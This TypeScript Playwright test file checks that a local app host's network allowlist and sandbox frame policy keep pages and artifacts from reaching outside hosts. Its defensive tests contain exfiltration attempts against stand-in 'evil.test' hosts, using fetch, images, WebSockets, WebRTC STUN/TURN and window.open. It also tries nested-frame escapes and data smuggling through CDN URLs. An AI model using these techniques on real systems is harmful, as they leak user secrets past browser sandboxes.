// The device host as `npm start` starts it serves every page under its network allowlist: the
// app's page, the files of its build, the sandbox frame's page and every refusal. In Chromium the
// app's page then reaches no other host, by a request, a picture, a socket, a peer connection or a
// window it opens, and an artifact in the sandbox frame's page gives no page of the CDN a frame.
import type { Browser, Frame, Page } from 'playwright-core';
import { afterAll, beforeAll, describe, expect, it } from 'vitest';
import { SANDBOX_FRAME_PATH, SANDBOX_FRAME_READY } from '../src/platform/rpc/protocol';
import { buildSandboxAssembly } from '../src/services/sandbox/sandboxAssembly';
import { SANDBOX_CONTENT_SECURITY_POLICY } from '../src/services/sandbox/sandboxRuntime';
import { launchBrowser } from './support';
import { makeHostDirectories, type TemporaryHostDirectories } from './support/hostDirectories';
import { startHostProcess, stopHostProcess, type HostProcess } from './support/hostProcess';
import { NOTHING_OUT, startOutboundServers, type OutboundServers } from './support/outboundChannels';

const PAGE_LIST = '(response-origin);webrtc=block';
// The frame page's own policy is the one the viewer puts at the head of the page it writes.
const FRAME_POLICY = `${SANDBOX_CONTENT_SECURITY_POLICY}; frame-ancestors 'self'`;

let directories: TemporaryHostDirectories;
let host: HostProcess | null = null;
let outbound: OutboundServers;
let browser: Browser;
let origin: string;

beforeAll(async () => {
  directories = await makeHostDirectories({ prefix: 'allowlist' });
  host = await startHostProcess(directories);
  origin = new URL(host.url).origin;
  outbound = await startOutboundServers();
  browser = await launchBrowser(outbound.browserArgs);
}, 120_000);

afterAll(async () => {
  await browser?.close();
  await outbound?.close();
  await stopHostProcess(host);
  directories?.remove();
});

describe('the network allowlist of the host started as npm start starts it', () => {
  it('comes with every page and answer the host serves', async () => {
    const index = await fetch(`${origin}/`);
    // the page's start names the app's entry among its build files
    const script = /\/assets\/[\w.-]+\.js/.exec(await index.text())?.[0];
    expect(script).toBeDefined();
    const answers: [string, string, number, string][] = [
      ['the page', '/', 200, PAGE_LIST],
      ['a file of the build', script!, 200, PAGE_LIST],
      ['a missing page', '/nothing.html', 404, PAGE_LIST],
      ['an app file without the token', '/files?uri=file:///etc/hostname', 401, PAGE_LIST],
      ['the socket asked for as a page', '/rpc', 426, PAGE_LIST],
      [
        'the sandbox frame page',
        SANDBOX_FRAME_PATH,
        200,
        '("https://cdn.jsdelivr.net/*" "https://unpkg.com/*" "https://cdnjs.cloudflare.com/*" "https://cdn.tailwindcss.com/*");webrtc=block',
      ],
    ];
    for (const [name, target, status, list] of answers) {
      const response = await fetch(origin + target);
      expect({ name, status: response.status, list: response.headers.get('connection-allowlist') }).toEqual({
        name,
        status,
        list,
      });
    }
    const frame = await fetch(origin + SANDBOX_FRAME_PATH);
    expect(frame.headers.get('content-security-policy')).toBe(FRAME_POLICY);
  });

  it('keeps the app page from reaching any other host', async () => {
    outbound.reset();
    const context = await browser.newContext();
    const page = await context.newPage();
    await page.goto(host!.url);
    const tried = await page.evaluate(
      async ({ stunPort, turnPort }) => {
        const results: string[] = [];
        await fetch('http://fetch.evil.test/f?d=secret').then(
          () => results.push('fetched'),
          () => results.push('refused'),
        );
        const picture = new Image();
        picture.src = 'http://img.evil.test/i.png';
        try {
          new WebSocket('ws://socket.evil.test/ws');
        } catch {
          results.push('socket refused');
        }
        const peer = new RTCPeerConnection({
          iceServers: [
            { urls: `stun:127.0.0.1:${stunPort}` },
            { urls: `turn:127.0.0.1:${turnPort}?transport=tcp`, username: 'u', credential: 'c' },
          ],
        });
        peer.createDataChannel('x');
        await peer.setLocalDescription(await peer.createOffer());
        window.open('http://open.evil.test/o', '_blank', 'noopener');
        // A frame written in memory takes the page's list.
        const frame = document.createElement('iframe');
        frame.sandbox.add('allow-scripts');
        frame.srcdoc =
          '<img src="http://srcdoc-img.evil.test/i.png"><script>fetch("http://srcdoc.evil.test/f?d=secret")</scr' +
          'ipt>';
        document.body.appendChild(frame);
        await new Promise((resolve) => setTimeout(resolve, 2000));
        return results;
      },
      { stunPort: outbound.stunPort, turnPort: outbound.turnPort },
    );
    expect(tried).toContain('refused');
    expect(outbound.log).toEqual(NOTHING_OUT);
    await context.close();
  }, 60_000);
});

// A page on a listed CDN host (the stand-in's "….html") sends STUN, opens TURN and dials out. An
// artifact in the full viewer's frame tries every way to give it a frame of its own, and to send
// data in a CDN address; the frame document's headers refuse them in the browser, also for an
// artifact written there without the page's own guard and policy (what a way past them leaves).
const CDN_PAGE = 'https://cdn.jsdelivr.net/npm/page@1/index.html';
const later = (code: string) => `<script>setTimeout(function () { ${code} }, 100);</script>`;
const NESTED: Record<string, string> = {
  'a static frame': `<iframe src="${CDN_PAGE}"></iframe>`,
  'an object': `<object data="${CDN_PAGE}" type="text/html"></object>`,
  'an embed': `<embed src="${CDN_PAGE}" type="text/html">`,
  'a named child opened by window.open': `<iframe name="kid"></iframe>${later(`window.open('${CDN_PAGE}', 'kid');`)}`,
  'a named child opened by a link': `<iframe name="kid"></iframe><a id="go" target="kid" href="${CDN_PAGE}">走</a>${later(
    "document.getElementById('go').click();",
  )}`,
  'a srcdoc child refreshing to the CDN': `<iframe srcdoc="<meta http-equiv=&quot;refresh&quot; content=&quot;0;url=${CDN_PAGE}&quot;>"></iframe>`,
  'a srcdoc child framing the CDN': `<iframe srcdoc="<iframe src=&quot;${CDN_PAGE}&quot;></iframe>"></iframe>`,
  'data in CDN addresses': `<img src="https://cdn.jsdelivr.net/npm/d@1/secret.png?d=secret">
<style>@font-face { font-family: f; src: url("https://cdn.jsdelivr.net/npm/d@1/font.woff2?d=secret"); } p { font-family: f; }</style>${later(
    "fetch('https://cdn.jsdelivr.net/npm/d@1/fetch?d=secret').catch(function () {}); navigator.sendBeacon('https://cdn.jsdelivr.net/npm/d@1/beacon', 'secret'); try { new WebSocket('wss://cdn.jsdelivr.net/npm/d@1/socket?d=secret'); } catch (e) {}",
  )}`,
};
const artifact = (body: string) => `<!DOCTYPE html><html><head><meta charset="utf-8">
<link rel="stylesheet" href="https://cdn.jsdelivr.net/npm/ok@1/ok.css">
<script src="https://cdn.jsdelivr.net/npm/ok@1/ok.js"></script></head><body><p id="out">…</p>${body}
<script>setTimeout(function () { document.getElementById('out').textContent = 'alive'; }, 1500);</script></body></html>`;

/** The app's page with the full viewer's frame as the viewer makes it, holding `html` as its document. */
async function sandboxFrameWith(page: Page, html: string): Promise<Frame> {
  await page.evaluate(
    ({ path, ready, text }) =>
      new Promise<void>((resolve) => {
        const frame = document.createElement('iframe');
        frame.sandbox.add('allow-scripts');
        frame.referrerPolicy = 'no-referrer';
        frame.style.cssText = 'position:fixed;inset:0;width:100%;height:100%;border:0;background:#fff;z-index:9999';
        addEventListener('message', (event) => {
          if (event.source !== frame.contentWindow || event.data !== ready) return;
          frame.contentWindow!.postMessage(text, '*');
          resolve();
        });
        frame.src = path;
        document.body.appendChild(frame);
      }),
    { path: SANDBOX_FRAME_PATH, ready: SANDBOX_FRAME_READY, text: html },
  );
  return page.frames().find((frame) => frame.url().endsWith(SANDBOX_FRAME_PATH))!;
}

describe.each([
  ['as the viewer writes it', (code: string) => buildSandboxAssembly(code, 'html', 'nested').html],
  ['without the guard and policy of its own', (code: string) => code],
])('the full viewer frame, an artifact %s', (_how, write) => {
  it.each(Object.keys(NESTED))(
    '%s: nothing arrives but the CDN script and style sheet, and the page lives',
    async (name) => {
      const context = await browser.newContext({ viewport: { width: 390, height: 844 } });
      const page = await context.newPage();
      let crashed = false;
      page.on('crash', () => (crashed = true));
      await page.goto(host!.url);
      await page.locator('#root').waitFor({ state: 'attached' });
      outbound.reset();
      const frame = await sandboxFrameWith(page, write(artifact(NESTED[name]!)));
      await expect.poll(() => frame.locator('#out').textContent(), { timeout: 10_000 }).toBe('alive');
      // what a loaded page of the CDN would have sent by now
      await page.waitForTimeout(2000);
      expect({ ...outbound.log, cdnRequests: [...outbound.log.cdnRequests].sort() }).toEqual({
        ...NOTHING_OUT,
        cdnRequests: ['/npm/ok@1/ok.css', '/npm/ok@1/ok.js'],
      });
      expect(await frame.evaluate(() => (window as unknown as { __cdnScript?: boolean }).__cdnScript)).toBe(true);
      expect(await frame.locator('#out').evaluate((node) => getComputedStyle(node).color)).toBe('rgb(1, 2, 3)');
      expect(crashed).toBe(false);
      expect(await page.locator('#root').count()).toBe(1);
      await context.close();
    },
    60_000,
  );
});
